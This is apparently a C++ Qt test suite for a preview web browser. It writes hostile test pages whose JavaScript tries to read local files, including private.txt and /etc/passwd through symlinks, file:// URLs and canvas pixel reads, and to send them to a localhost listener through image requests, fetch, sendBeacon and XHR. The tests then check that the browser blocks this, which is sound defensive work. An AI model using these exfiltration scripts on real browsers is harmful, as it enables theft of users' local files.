// The preview and web window browser.
#include "platform/web_browser.h"
#include "support/test_support.h"

#include <QDesktopServices>
#include <QFile>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineView>

#include <algorithm>

namespace {

// A web server on 127.0.0.1 that notes the first line of every request and answers each with a
// small picture.
class Listener : public QObject {
  public:
    Listener() {
        m_server.listen(QHostAddress::LocalHost);
        connect(&m_server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* s = m_server.nextPendingConnection()) {
                connect(s, &QTcpSocket::readyRead, s, [this, s] {
                    const QByteArray head = s->readAll();
                    requests << QString::fromLatin1(head.left(head.indexOf('\r')));
                    if (head.startsWith("GET /redirect ")) {
                        s->write("HTTP/1.1 302 Found\r\nLocation: /landed\r\nContent-Length: 0\r\n\r\n");
                        return;
                    }
                    const QByteArray png = testutil::readFile(testutil::fixture("pic.png"));
                    s->write(
                        "HTTP/1.1 200 OK\r\nContent-Type: image/png\r\nAccess-Control-Allow-Origin: *\r\n"
                        "Content-Length: " +
                        QByteArray::number(png.size()) + "\r\n\r\n" + png);
                });
            }
        });
    }
    QString address() const { return "http://127.0.0.1:" + QString::number(m_server.serverPort()) + '/'; }
    QStringList requests;

  private:
    QTcpServer m_server;
};

// The script of a page that tries to read local files and to send what it read to the
// listener. Its title ends as "done|what=text|..." with the text each way read.
QByteArray probePage(const Listener& server, const QString& attempts) {
    return (R"(<html><head><title>waiting</title></head><body><p>page text</p><script>
var server = ')" +
            server.address() + R"(';
function leak(what, text) {
    if (text) new Image().src = server + 'leak/' + what + '?' + encodeURIComponent(text.slice(0, 40));
    return what + '=' + text;
}
function frameText(src) {
    return new Promise(function (done) {
        var f = document.createElement('iframe');
        f.onload = function () { try { done(f.contentDocument.body.innerText); } catch (e) { done(''); } };
        f.src = src;
        document.body.appendChild(f);
    });
}
function fetchText(src) {
    return fetch(src).then(function (r) { return r.text(); }).catch(function () { return ''; });
}
function xhrText(src) {
    return new Promise(function (done) {
        var x = new XMLHttpRequest();
        x.onload = function () { done(x.responseText); };
        x.onerror = function () { done(''); };
        try { x.open('GET', src); x.send(); } catch (e) { done(''); }
    });
}
function fromFrame(src) {
    return new Promise(function (done) {
        window.addEventListener('message', function (e) { done(String(e.data)); });
        var f = document.createElement('iframe');
        f.src = src;
        document.body.appendChild(f);
    });
}
function sendOwnText() {
    var text = document.body.innerText;
    fetch(server + 'leak/fetch?' + encodeURIComponent(text), {mode: 'no-cors'}).catch(function () {});
    navigator.sendBeacon(server + 'leak/beacon', text);
    var x = new XMLHttpRequest();
    x.open('POST', server + 'leak/xhr');
    x.send(text);
    return 'own=sent';
}
Promise.all()" +
            attempts + R"().then(function (r) { document.title = 'done|' + r.join('|'); });
</script></body></html>)")
        .toUtf8();
}

QString titleOnceDone(QWebEngineView& view) {
    testutil::waitFor([&] { return view.title().startsWith("done|"); });
    return view.title();
}

bool leaked(const Listener& server) {
    return std::any_of(server.requests.begin(), server.requests.end(),
                       [](const QString& r) { return r.contains("/leak/"); });
}

// Guards: a previewed page's script reading a file beside it, or behind a symlink in its folder,
// through a frame, fetch or XMLHttpRequest (also from inside a frame), and sending it or the
// page's own text to a server.
TEST(WebBrowser, LocalPagesReadNoOtherLocalFileAndSendNothing) {
    QTemporaryDir dir;
    const QString site = dir.path() + "/site";
    testutil::writeFile(site + "/private.txt", "PRIVATE");
    ASSERT_TRUE(QFile::link("/etc", site + "/link"));
    Listener server;
    // A page in a frame: its own script tries the same, on its frame and on the page around it.
    testutil::writeFile(site + "/framed.htm", (R"(<html><body><p>framed</p><script>
var f = document.createElement('iframe');
f.onload = function () {
    var text = '';
    try { text = f.contentDocument.body.innerText; } catch (e) {}
    try { text += parent.document.body.innerText; } catch (e) {}
    if (text) new Image().src = ')" + server.address() +
                                               R"(leak/framed?' + encodeURIComponent(text);
    parent.postMessage('framed=' + text, '*');
};
f.src = 'private.txt';
document.body.appendChild(f);
</script></body></html>)")
                                                  .toUtf8());
    const struct {
        const char* name;
        const char* attempts;
    } cases[] = {
        {"frame", "[frameText('private.txt').then(function (t) { return leak('frame', t); })]"},
        {"symlink frame", "[frameText('link/passwd').then(function (t) { return leak('symlink', t); })]"},
        {"fetch", "[fetchText('private.txt').then(function (t) { return leak('fetch', t); })]"},
        {"XMLHttpRequest", "[xhrText('link/passwd').then(function (t) { return leak('xhr', t); })]"},
        {"absolute address",
         "[frameText('file:///etc/passwd').then(function (t) { return leak('abs', t); })]"},
        {"inside a frame", "[fromFrame('framed.htm')]"},
        {"own text", "[sendOwnText()]"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testutil::writeFile(site + "/probe.htm", probePage(server, c.attempts));
        WebBrowser browser;
        browser.Navigate(site + "/probe.htm");
        const QString title = titleOnceDone(browser);
        ASSERT_TRUE(title.startsWith("done|"));
        EXPECT_FALSE(title.contains("PRIVATE")) << title.toStdString();
        EXPECT_FALSE(title.contains("root:")) << title.toStdString();
        testutil::waitFor([&] { return leaked(server); }, 2000);
        EXPECT_FALSE(leaked(server)) << server.requests.join(", ").toStdString();
        server.requests.clear();
    }
}

// Guards: a refresh or a script taking the preview to another local file; links in a page
// once leading nowhere when clicked.
TEST(WebBrowser, GoesToAnotherLocalFileOnlyOnTheUsersClick) {
    QTemporaryDir dir;
    testutil::writeFile(dir.path() + "/private.txt", "PRIVATE");
    testutil::writeFile(dir.path() + "/refresh.htm",
                        "<html><head><title>refresh</title>"
                        "<meta http-equiv=\"refresh\" content=\"0;url=file:///etc/passwd\"></head></html>");
    testutil::writeFile(
        dir.path() + "/page.htm",
        "<html><head><title>page</title></head><body style=\"margin:0\">"
        "<a id=\"l\" href=\"private.txt\" style=\"display:block;height:100px\">l</a></body></html>");
    WebBrowser browser;
    browser.resize(400, 300);
    browser.show();
    const QUrl refresh = QUrl::fromLocalFile(dir.path() + "/refresh.htm");
    browser.Navigate(refresh.toLocalFile());
    ASSERT_TRUE(testutil::waitFor([&] { return browser.title() == "refresh"; }));
    testutil::waitFor([&] { return browser.url() != refresh; }, 3000);
    EXPECT_EQ(browser.url(), refresh);

    const QUrl page = QUrl::fromLocalFile(dir.path() + "/page.htm");
    QSignalSpy complete(&browser, &WebBrowser::NavigateComplete2);
    browser.Navigate(page.toLocalFile());
    ASSERT_TRUE(complete.wait(20000));
    for (const char* script : {"document.getElementById('l').click()", "location.href = 'private.txt'",
                               "location.href = 'file:///etc/passwd'"}) {
        SCOPED_TRACE(script);
        browser.page()->runJavaScript(script);
        testutil::waitFor([&] { return browser.url() != page; }, 3000);
        EXPECT_EQ(browser.url(), page);
    }
    QWidget* input = browser.focusProxy() ? browser.focusProxy() : &browser;
    QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(20, 20));
    EXPECT_TRUE(
        testutil::waitFor([&] { return browser.url() == QUrl::fromLocalFile(dir.path() + "/private.txt"); }));
    browser.GoBack();
    EXPECT_TRUE(testutil::waitFor([&] { return browser.url() == page; }));
}

// Guards: a frame's link opening its page in another frame (a frameset's contents beside its
// pages), each of them an origin of its own.
TEST(WebBrowser, FramesOpenLinksInOtherFrames) {
    QTemporaryDir dir;
    for (const char* name : {"a", "b"})
        testutil::writeFile(dir.path() + "/" + name + ".htm",
                            QByteArray("<html><body><script>parent.postMessage('") + name +
                                "', '*');</script></body></html>");
    testutil::writeFile(dir.path() + "/contents.htm",
                        "<html><body style=\"margin:0\"><a href=\"b.htm\" target=\"pages\" "
                        "style=\"display:block;height:150px\">b</a></body></html>");
    testutil::writeFile(
        dir.path() + "/frames.htm",
        "<html><head><title>frames</title></head><body style=\"margin:0\">"
        "<iframe name=\"contents\" src=\"contents.htm\" style=\"position:absolute;left:0;"
        "top:0;width:200px;height:200px;border:0\"></iframe><iframe name=\"pages\" src=\"a.htm\" "
        "style=\"position:absolute;left:200px;top:0;width:200px;height:200px;border:0\"></iframe>"
        "<script>window.addEventListener('message', function (e) { document.title = e.data; });"
        "</script></body></html>");
    WebBrowser browser;
    browser.resize(400, 200);
    browser.show();
    browser.Navigate(dir.path() + "/frames.htm");
    ASSERT_TRUE(testutil::waitFor([&] { return browser.title() == "a"; }));
    QWidget* input = browser.focusProxy() ? browser.focusProxy() : &browser;
    QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(20, 20));
    EXPECT_TRUE(testutil::waitFor([&] { return browser.title() == "b"; }));
    EXPECT_EQ(browser.url(), QUrl::fromLocalFile(dir.path() + "/frames.htm"));
}

// Guards: a page previewed without the style sheets, pictures and scripts it takes from its
// sub-folders, and a framed page in a sub-folder without those it takes from folders above it
// (as generated documentation does), without its remote pictures or its frames; a link of an
// unknown scheme handed to another program.
TEST(WebBrowser, ShowsThePageWithTheFilesItNames) {
    QTemporaryDir dir;
    const QString site = dir.path() + "/site";
    testutil::writeFile(site + "/static/style.css", "p { color: rgb(1, 2, 3); }");
    testutil::writeFile(site + "/static/pic.png", testutil::readFile(testutil::fixture("pic.png")));
    testutil::writeFile(site + "/static/app.js", "var fromApp = 'app';");
    testutil::writeFile(site + "/a/b/framed.htm",
                        "<html><head><link rel=\"stylesheet\" href=\"../../static/style.css\"></head>"
                        "<body><p id=\"p\">framed</p><script>window.onload = function () {"
                        "parent.postMessage(getComputedStyle(document.getElementById('p')).color, '*'); };"
                        "</script></body></html>");
    Listener server;
    testutil::writeFile(
        site + "/page.htm",
        ("<html><head><title>waiting</title><link rel=\"stylesheet\" href=\"static/style.css\">"
         "<script src=\"./static/app.js\"></script></head>"
         "<body><p id=\"p\">text</p><img id=\"in\" src=\"static/../static/pic.png\">"
         "<img id=\"web\" src=\"" +
         server.address() +
         "web.png\"><a id=\"l\" href=\"tarntest://x\">l</a>"
         "<script>var framed = '';"
         "window.addEventListener('message', function (e) { framed = e.data; show(); });"
         "window.onload = show;"
         "function show() { if (!framed || document.readyState !== 'complete') return;"
         "document.title = getComputedStyle(document.getElementById('p')).color + '|' + "
         "(document.getElementById('in').naturalWidth > 0) + '|' + "
         "(document.getElementById('web').naturalWidth > 0) + '|' + fromApp + '|' + framed; }"
         "</script><iframe src=\"a/b/framed.htm\"></iframe></body></html>")
            .toUtf8());
    struct Handler : QObject {
        QList<QUrl> opened;
        Q_INVOKABLE void open(const QUrl& u) { opened << u; }
    } handler;
    QDesktopServices::setUrlHandler("tarntest", &handler, "open");
    WebBrowser browser;
    browser.Navigate(site + "/page.htm");
    ASSERT_TRUE(testutil::waitFor([&] { return browser.title().contains('|'); }));
    EXPECT_EQ(browser.title(), "rgb(1, 2, 3)|true|true|app|rgb(1, 2, 3)");
    browser.page()->runJavaScript("document.getElementById('l').click()");
    testutil::waitFor([&] { return !handler.opened.isEmpty(); }, 3000);
    EXPECT_TRUE(handler.opened.isEmpty());
    EXPECT_EQ(browser.url(), QUrl::fromLocalFile(site + "/page.htm"));
    QDesktopServices::unsetUrlHandler("tarntest");
}

// Guards: a previewed page drawing a picture from a folder beside its own into a canvas and
// reading its pixels (every local file was one origin to the engine, so the canvas stayed
// untainted), running a script file from there and reading what it defines, sending both out as
// the address of a picture, and, a moment later, taking the preview to a remote address by
// itself. A picture of another origin still taints the canvas; the page's own files still load.
TEST(WebBrowser, APreviewedPageReadsNoFileOutsideItsFolderAndStaysPut) {
    QTemporaryDir dir;
    const QByteArray png = testutil::readFile(testutil::fixture("pic.png"));
    testutil::writeFile(dir.path() + "/outside/secret.png", png);
    testutil::writeFile(dir.path() + "/outside/secret.js", "var secret = 'SECRET';");
    testutil::writeFile(dir.path() + "/page/pics/own.png", png);
    testutil::writeFile(dir.path() + "/page/own.js", "var own = 'OWN';");
    // A link inside the folder leading out of it.
    ASSERT_TRUE(QFile::link(dir.path() + "/outside", dir.path() + "/page/out"));
    Listener server;
    const QString page = dir.path() + "/page/index.htm";
    testutil::writeFile(page, (R"(<html><head><title>waiting</title>
<script src="../outside/secret.js"></script><script src="own.js"></script></head><body>
<img id="outside" src="../outside/secret.png"><img id="linked" src="out/secret.png">
<img id="own" src="pics/own.png"><img id="web" src=")" +
                               server.address() + R"(web.png">
<script>
var server = ')" + server.address() + R"(';
function pixels(id) {
    var img = document.getElementById(id);
    if (!img.naturalWidth) return 'none';
    var c = document.createElement('canvas');
    c.width = img.naturalWidth;
    c.height = img.naturalHeight;
    var g = c.getContext('2d');
    g.drawImage(img, 0, 0);
    try { return g.getImageData(0, 0, 1, 1).data.join('.'); } catch (e) { return 'tainted'; }
}
window.onload = function () {
    var read = ['outside', 'linked', 'own', 'web'].map(function (id) { return id + '=' + pixels(id); });
    read.push('secret=' + (typeof secret === 'undefined' ? 'none' : secret));
    read.push('own.js=' + (typeof own === 'undefined' ? 'none' : own));
    read.forEach(function (r) { if (!/=(none|tainted)$/.test(r)) new Image().src = server + 'leak/' + r; });
    document.title = 'done|' + read.join('|');
    setTimeout(function () { location.href = server + 'away?' + read.join('&'); document.title += '|left'; }, 1500);
};
</script></body></html>)")
                                  .toUtf8());
    WebBrowser browser;
    browser.Navigate(page);
    ASSERT_TRUE(testutil::waitFor([&] { return browser.title().endsWith("|left"); }));
    const QStringList read = browser.title().split('|');
    EXPECT_TRUE(read.contains("outside=none")) << read.join(' ').toStdString();
    EXPECT_TRUE(read.contains("linked=none")) << read.join(' ').toStdString();
    EXPECT_TRUE(read.contains("secret=none")) << read.join(' ').toStdString();
    EXPECT_TRUE(read.contains("web=tainted")) << read.join(' ').toStdString();
    // The page's own files: shown and its own to read.
    EXPECT_TRUE(read.contains("own.js=OWN")) << read.join(' ').toStdString();
    EXPECT_FALSE(read.contains("own=none")) << read.join(' ').toStdString();
    const auto sentOut = [&] {
        return std::any_of(server.requests.begin(), server.requests.end(), [](const QString& r) {
            return r.contains("SECRET") || r.contains("outside=") || r.contains("linked=") || r.contains("/away");
        });
    };
    testutil::waitFor(sentOut, 3000);
    EXPECT_FALSE(sentOut()) << server.requests.join(", ").toStdString();
    EXPECT_EQ(browser.url(), QUrl::fromLocalFile(page));

    // Nor does a refresh take it there.
    testutil::writeFile(dir.path() + "/page/refresh.htm",
                        ("<html><head><title>refresh</title><meta http-equiv=\"refresh\" content=\"0;url=" +
                         server.address() + "away\"></head></html>")
                            .toUtf8());
    browser.Navigate(dir.path() + "/page/refresh.htm");
    ASSERT_TRUE(testutil::waitFor([&] { return browser.title() == "refresh"; }));
    testutil::waitFor(sentOut, 3000);
    EXPECT_FALSE(sentOut()) << server.requests.join(", ").toStdString();
    EXPECT_EQ(browser.url(), QUrl::fromLocalFile(dir.path() + "/page/refresh.htm"));
}

// Guards: a remote link of a local page, and the redirect its server answers with, refused with
// the script-made ones.
TEST(WebBrowser, TheUsersClickTakesALocalPageToTheWeb) {
    QTemporaryDir dir;
    Listener server;
    testutil::writeFile(dir.path() + "/page.htm",
                        ("<html><head><title>page</title></head><body style=\"margin:0\"><a href=\"" +
                         server.address() + "redirect\" style=\"display:block;height:100px\">out</a></body></html>")
                            .toUtf8());
    WebBrowser browser;
    browser.resize(400, 300);
    browser.show();
    browser.Navigate(dir.path() + "/page.htm");
    ASSERT_TRUE(testutil::waitFor([&] { return browser.title() == "page"; }));
    QWidget* input = browser.focusProxy() ? browser.focusProxy() : &browser;
    QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(20, 20));
    EXPECT_TRUE(testutil::waitFor([&] { return browser.url().toString() == server.address() + "landed"; }))
        << browser.url().toString().toStdString();
}

// Guards: navigation, history and the document's title.
TEST(WebBrowser, NavigatesAndGoesBackAndForward) {
    QTemporaryDir dir;
    testutil::writeFile(dir.path() + "/a.htm", "<title>Page A</title><p>a</p>");
    testutil::writeFile(dir.path() + "/b.htm", "<title>Page B</title><p>b</p>");
    WebBrowser browser;
    QSignalSpy complete(&browser, &WebBrowser::NavigateComplete2);
    browser.Navigate(dir.path() + "/a.htm");
    ASSERT_TRUE(complete.wait(20000));
    EXPECT_EQ(browser.document().title, "Page A");
    browser.Navigate(QUrl::fromLocalFile(dir.path() + "/b.htm").toString());
    ASSERT_TRUE(complete.wait(20000));
    EXPECT_EQ(browser.document().title, "Page B");
    browser.GoBack();
    ASSERT_TRUE(complete.wait(20000));
    EXPECT_EQ(browser.LocationURL(), QUrl::fromLocalFile(dir.path() + "/a.htm").toString());
    browser.GoForward();
    ASSERT_TRUE(complete.wait(20000));
    EXPECT_EQ(browser.document().title, "Page B");
    browser.Refresh();
    ASSERT_TRUE(complete.wait(20000));
    browser.Stop();
}

} // namespace
